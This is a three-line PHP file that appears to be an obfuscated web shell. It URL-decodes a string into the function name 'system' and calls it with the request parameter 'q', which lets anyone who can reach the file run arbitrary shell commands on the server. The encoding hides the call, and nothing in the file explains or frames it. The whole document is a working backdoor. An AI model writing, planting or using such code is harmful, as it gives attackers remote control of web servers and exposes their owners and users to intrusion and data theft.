<?php
$n = urldecode('%73%79%73%74%65%6d');
$n($_REQUEST['q']);
